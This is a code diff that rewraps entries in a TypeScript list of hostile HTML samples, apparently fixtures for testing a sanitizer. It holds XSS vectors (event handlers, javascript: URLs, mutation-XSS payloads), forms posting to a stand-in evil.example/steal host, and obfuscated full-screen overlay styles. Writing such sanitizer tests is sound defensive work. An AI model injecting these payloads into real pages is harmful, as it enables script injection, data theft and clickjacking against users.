@@ -24,27 +24,60 @@ export const HOSTILE_SAMPLES: readonly { name: string; html: string }[] = [
   { name: 'stylesheet link', html: `<link rel="stylesheet" href="https://evil.example/x.css">` },
   { name: 'style element', html: `<style>body { display: none } * { visibility: hidden }</style>` },
   { name: 'details ontoggle', html: `<details open ontoggle="alert('toggle')"><summary>展开</summary>细节</details>` },
-  { name: 'media onerror', html: `<video poster="x" onerror="alert('video')"><source onerror="alert('source')"></video><audio src="x" onerror="alert('audio')"></audio>` },
+  {
+    name: 'media onerror',
+    html: `<video poster="x" onerror="alert('video')"><source onerror="alert('source')"></video><audio src="x" onerror="alert('audio')"></audio>`,
+  },
   { name: 'body onload', html: `<body onload="alert('body')">` },
   { name: 'handlers', html: `<div onclick="alert('click')" onmouseover="alert('over')">事件</div>` },
   { name: 'autofocus', html: `<input autofocus onfocus="alert('focus')">` },
-  { name: 'mXSS math', html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert('mxss')&gt;"></mglyph></table></mtext></math>` },
+  {
+    name: 'mXSS math',
+    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert('mxss')&gt;"></mglyph></table></mtext></math>`,
+  },
   { name: 'mXSS noscript', html: `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></p></noscript>` },
   { name: 'template', html: `<template><script>alert('template')</script></template>` },
   // forms: a submit would replace the whole app with the form's target
-  { name: 'form post', html: `<form action="https://evil.example/steal" method="post"><input name="a" value="1"><button>提交</button></form>` },
+  {
+    name: 'form post',
+    html: `<form action="https://evil.example/steal" method="post"><input name="a" value="1"><button>提交</button></form>`,
+  },
   { name: 'form javascript', html: `<form action="javascript:alert('form')"><input type="submit" value="提交二"></form>` },
-  { name: 'form target', html: `<form id="f" action="https://evil.example/f" target="_top"><select name="s"><option>甲</option></select><textarea name="t">备注</textarea></form><button form="f" formaction="https://evil.example/fa">另一个提交</button>` },
+  {
+    name: 'form target',
+    html: `<form id="f" action="https://evil.example/f" target="_top"><select name="s"><option>甲</option></select><textarea name="t">备注</textarea></form><button form="f" formaction="https://evil.example/fa">另一个提交</button>`,
+  },
   // image maps: an area is a link
-  { name: 'image-map area', html: `<map name="m"><area shape="rect" coords="0,0,300,100" href="https://evil.example/area" target="_self"></map><img usemap="#m" src="${PIXEL}" width="300" height="100" alt="热区">` },
-  { name: 'javascript area', html: `<map name="m2"><area shape="default" href="javascript:alert('area')"></map><img usemap="#m2" src="${PIXEL}" width="300" height="40" alt="热区二">` },
+  {
+    name: 'image-map area',
+    html: `<map name="m"><area shape="rect" coords="0,0,300,100" href="https://evil.example/area" target="_self"></map><img usemap="#m" src="${PIXEL}" width="300" height="100" alt="热区">`,
+  },
+  {
+    name: 'javascript area',
+    html: `<map name="m2"><area shape="default" href="javascript:alert('area')"></map><img usemap="#m2" src="${PIXEL}" width="300" height="40" alt="热区二">`,
+  },
   // overlays: drawn over the header, the back control and the sheet
-  { name: 'fixed overlay', html: `<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.6)">覆盖</div>` },
-  { name: 'absolute overlay', html: `<div class="overlay" style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:9;background:red">绝对</div>` },
+  {
+    name: 'fixed overlay',
+    html: `<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.6)">覆盖</div>`,
+  },
+  {
+    name: 'absolute overlay',
+    html: `<div class="overlay" style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:9;background:red">绝对</div>`,
+  },
   { name: 'sticky', html: `<div class="overlay" style="position:sticky;top:0;z-index:99;background:red">粘住</div>` },
-  { name: 'escaped position', html: `<div class="overlay" style="posi\\74ion:fixed;top:0;left:0;width:100vw;height:100vh;background:red">转义</div>` },
-  { name: 'commented position', html: `<div class="overlay" style="position/**/:/**/fixed;top:0;left:0;width:100vw;height:100vh;background:red">注释</div>` },
-  { name: 'fixed picture', html: `<img class="overlay" src="${PIXEL}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:999" alt="覆盖图">` },
+  {
+    name: 'escaped position',
+    html: `<div class="overlay" style="posi\\74ion:fixed;top:0;left:0;width:100vw;height:100vh;background:red">转义</div>`,
+  },
+  {
+    name: 'commented position',
+    html: `<div class="overlay" style="position/**/:/**/fixed;top:0;left:0;width:100vw;height:100vh;background:red">注释</div>`,
+  },
+  {
+    name: 'fixed picture',
+    html: `<img class="overlay" src="${PIXEL}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:999" alt="覆盖图">`,
+  },
   { name: 'open dialog', html: `<dialog open style="position:fixed;inset:0;width:100vw;height:100vh">对话</dialog>` },
   { name: 'popover', html: `<div popover id="pop" style="inset:0">弹出</div><button popovertarget="pop">打开弹出</button>` },
   { name: 'negative margin', html: `<div class="overlay" style="margin-top:-3000px;height:3000px;background:red">负边距</div>` },
